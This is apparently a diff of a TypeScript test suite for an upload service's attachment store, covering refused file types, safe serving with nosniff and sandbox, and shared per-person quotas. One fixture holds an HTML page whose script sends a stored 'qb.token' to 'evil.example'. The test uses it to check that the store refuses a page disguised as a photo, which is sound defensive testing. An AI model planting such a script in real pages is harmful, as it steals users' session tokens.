@@ -22,6 +22,7 @@ beforeEach(async () => {
 
 const text = (s: string) => new TextEncoder().encode(s);
 const JPEG = Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0xff, 0xd9]);
+const AAC = Uint8Array.from([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc]);
 const PAGE = "<html><script>fetch('//evil.example/?t='+localStorage.getItem('qb.token'))</script></html>";
 
 const upload = (
@@ -32,6 +33,16 @@ const upload = (
 ) => standin.handle({ method: "POST", path: "/api/attachment/upload", headers, file: { name, contentType, bytes } });
 
 const served = (path: string) => standin.handle({ method: "GET", path: `/attachment/${path}`, headers: {} });
+
+const chatSession = (account = "t101") => {
+  const reply = standin.handle({
+    method: "POST",
+    path: "/chat/login",
+    headers: {},
+    body: JSON.stringify({ account, password: chatPassword() }),
+  });
+  return (JSON.parse(String(reply.body)) as { data: { session: string } }).data.session;
+};
 
 describe("what the store refuses", () => {
   it.each([
@@ -45,6 +56,9 @@ describe("what the store refuses", () => {
     ],
     ["an HTML page named as a photo", "photo.jpg", "image/jpeg", text(PAGE), "不支持的文件类型"],
     ["an empty file", "empty.png", "image/png", new Uint8Array(0), "文件内容为空"],
+    // The forms send pictures only; a document is the service's own making.
+    ["a PDF through the picture upload", "contract.pdf", "application/pdf", text("%PDF-1.7\n%%EOF"), "不支持的文件类型"],
+    ["a voice through the picture upload", "1.aac", "audio/aac", AAC, "不支持的文件类型"],
   ])("%s", (_case, name, type, bytes, message) => {
     const before = standin.state.attachments.size;
     const reply = upload(name, type, bytes);
@@ -62,11 +76,12 @@ describe("what the store refuses", () => {
   it.each([
     ["a picture above its own limit (413)", JPEG, MAX_PICTURE_BYTES + 1, 413],
     ["a picture at its limit (200)", JPEG, MAX_PICTURE_BYTES, 200],
-    ["a document of that size (200)", text("%PDF-1.7\n"), MAX_PICTURE_BYTES + 1, 200],
+    ["a voice of that size by a chat session (200)", AAC, MAX_PICTURE_BYTES + 1, 200],
   ])("%s: the answer's HTTP status", (_case, head, size, status) => {
     const bytes = new Uint8Array(size);
     bytes.set(head);
-    expect(upload("file.bin", "application/octet-stream", bytes).status).toBe(status);
+    const headers = head === AAC ? { "chat-session": chatSession() } : undefined;
+    expect(upload("file.bin", "application/octet-stream", bytes, headers).status).toBe(status);
   });
 });
 
@@ -74,10 +89,11 @@ describe("what the store serves", () => {
   it.each([
     ["a JPEG", "photo.jpg", JPEG, "image/jpeg", /\.jpg$/],
     ["a PNG named as a page", "x.html", drawPng(2, 2, [0, 0, 0], [9, 9, 9]), "image/png", /\.png$/],
-    ["a PDF", "contract.pdf", text("%PDF-1.7\n%%EOF"), "application/pdf", /\.pdf$/],
-    ["an AAC voice recording", "1700000000000.aac", Uint8Array.from([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc]), "audio/aac", /\.aac$/],
+    ["a GIF by a chat session", "a.gif", text("GIF89a\u0001\u0000"), "image/gif", /\.gif$/],
+    ["an AAC voice recording by a chat session", "1700000000000.aac", AAC, "audio/aac", /\.aac$/],
   ])("%s is stored by its bytes and served with its type, nosniff and a sandbox", (_case, name, bytes, type, ending) => {
-    const reply = JSON.parse(String(upload(name, "text/html", bytes).body)) as { code: number; data: string };
+    const headers = _case.endsWith("chat session") ? { "chat-session": chatSession() } : undefined;
+    const reply = JSON.parse(String(upload(name, "text/html", bytes, headers).body)) as { code: number; data: string };
     expect(reply.code).toBe(200);
     expect(reply.data).toMatch(ending);
     const file = served(reply.data);
@@ -97,15 +113,6 @@ describe("what the store serves", () => {
 describe("who may store a file", () => {
   const envelope = (headers: Record<string, string>) =>
     JSON.parse(String(upload("photo.jpg", "image/jpeg", JPEG, headers).body)) as { code: number; message?: string };
-  const chatSession = (account = "t101") => {
-    const reply = standin.handle({
-      method: "POST",
-      path: "/chat/login",
-      headers: {},
-      body: JSON.stringify({ account, password: chatPassword() }),
-    });
-    return (JSON.parse(String(reply.body)) as { data: { session: string } }).data.session;
-  };
 
   it.each<[string, () => Record<string, string>, number]>([
     ["nobody", () => ({}), 401],
@@ -122,31 +129,40 @@ describe("who may store a file", () => {
     expect(standin.state.attachments.size).toBe(before + (code === 200 ? 1 : 0));
   });
 
-  it("an account stores at most its quota of files, and another account is not held by it", () => {
+  it("an account stores at most its quota of files, and another person is not held by it", () => {
     const tenant = { "access-token": standin.tokenFor("tenant", 101) };
     for (let i = 0; i < UPLOAD_QUOTA.files; i++) expect(envelope(tenant).code).toBe(200);
     expect(envelope(tenant)).toEqual({ code: 400, message: "上传文件已达上限" });
     expect(envelope({ "access-token": standin.tokenFor("renter", 202) }).code).toBe(200);
   });
 
-  it("a user's chat account stores against that user's quota, the other role's against its own", () => {
-    const tenant = { "access-token": standin.tokenFor("tenant", 103) };
-    const chat = { "chat-session": chatSession("t103") };
-    for (let i = 0; i < UPLOAD_QUOTA.files - 1; i++) expect(envelope(tenant).code).toBe(200);
-    expect(envelope(chat).code).toBe(200);
-    expect(envelope(chat)).toEqual({ code: 400, message: "上传文件已达上限" });
-    expect(envelope(tenant)).toEqual({ code: 400, message: "上传文件已达上限" });
-    expect(envelope({ "chat-session": chatSession("l203") }).code).toBe(200);
+  it("one person's two roles and their chat accounts store against one quota", () => {
+    // Phone 13800000004 holds tenant 103 and landlord 203.
+    const roads: Record<string, string>[] = [
+      { "access-token": standin.tokenFor("tenant", 103) },
+      { "access-token": standin.tokenFor("renter", 203) },
+      { "chat-session": chatSession("t103") },
+      { "chat-session": chatSession("l203") },
+    ];
+    for (let i = 0; i < UPLOAD_QUOTA.files; i++) expect(envelope(roads[i % roads.length]).code).toBe(200);
+    for (const road of roads) expect(envelope(road)).toEqual({ code: 400, message: "上传文件已达上限" });
+    expect(envelope({ "access-token": standin.tokenFor("tenant", 101) }).code).toBe(200);
   });
 
-  it("an account stores at most its quota of bytes", () => {
-    const tenant = { "access-token": standin.tokenFor("tenant", 101) };
-    const pdf = new Uint8Array(MAX_UPLOAD_BYTES - 1024);
-    pdf.set(text("%PDF-1.7\n"));
-    const fits = Math.floor(UPLOAD_QUOTA.bytes / pdf.length);
+  it("a person stores at most the quota's bytes, both roles together", () => {
+    const picture = new Uint8Array(MAX_PICTURE_BYTES);
+    picture.set(JPEG);
+    const roles = [{ "access-token": standin.tokenFor("tenant", 103) }, { "access-token": standin.tokenFor("renter", 203) }];
+    const fits = Math.floor(UPLOAD_QUOTA.bytes / picture.length);
     for (let i = 0; i < fits; i++)
-      expect(JSON.parse(String(upload("a.pdf", "application/pdf", pdf, tenant).body))).toMatchObject({ code: 200 });
-    expect(JSON.parse(String(upload("a.pdf", "application/pdf", pdf, tenant).body))).toEqual({ code: 400, message: "上传文件已达上限" });
+      expect(JSON.parse(String(upload("a.jpg", "image/jpeg", picture, roles[i % 2]).body))).toMatchObject({ code: 200 });
+    for (const role of roles)
+      expect(JSON.parse(String(upload("a.jpg", "image/jpeg", picture, role).body))).toEqual({ code: 400, message: "上传文件已达上限" });
+  });
+
+  it("a person's quota is a small share of the store: many people are needed to fill it", () => {
+    expect(STORE_CAP.bytes / UPLOAD_QUOTA.bytes).toBeGreaterThanOrEqual(20);
+    expect(STORE_CAP.files / UPLOAD_QUOTA.files).toBeGreaterThanOrEqual(20);
   });
 });
 
@@ -178,14 +194,14 @@ describe("the app's upload road", () => {
 });
 
 describe("the store as a whole", () => {
-  const PDF = (() => {
-    const bytes = new Uint8Array(MAX_UPLOAD_BYTES - 1024);
-    bytes.set(text("%PDF-1.7\n"));
+  const PICTURE = (() => {
+    const bytes = new Uint8Array(MAX_PICTURE_BYTES);
+    bytes.set(JPEG);
     return bytes;
   })();
 
   it.each([
-    ["bytes", PDF, Math.floor(UPLOAD_QUOTA.bytes / PDF.length), Math.floor(STORE_CAP.bytes / PDF.length)],
+    ["bytes", PICTURE, Math.floor(UPLOAD_QUOTA.bytes / PICTURE.length), Math.floor(STORE_CAP.bytes / PICTURE.length)],
     ["files", JPEG, UPLOAD_QUOTA.files, STORE_CAP.files],
   ])("takes its cap of %s from many accounts, then refuses everybody plainly", (_what, bytes, perAccount, cap) => {
     let stored = 0;
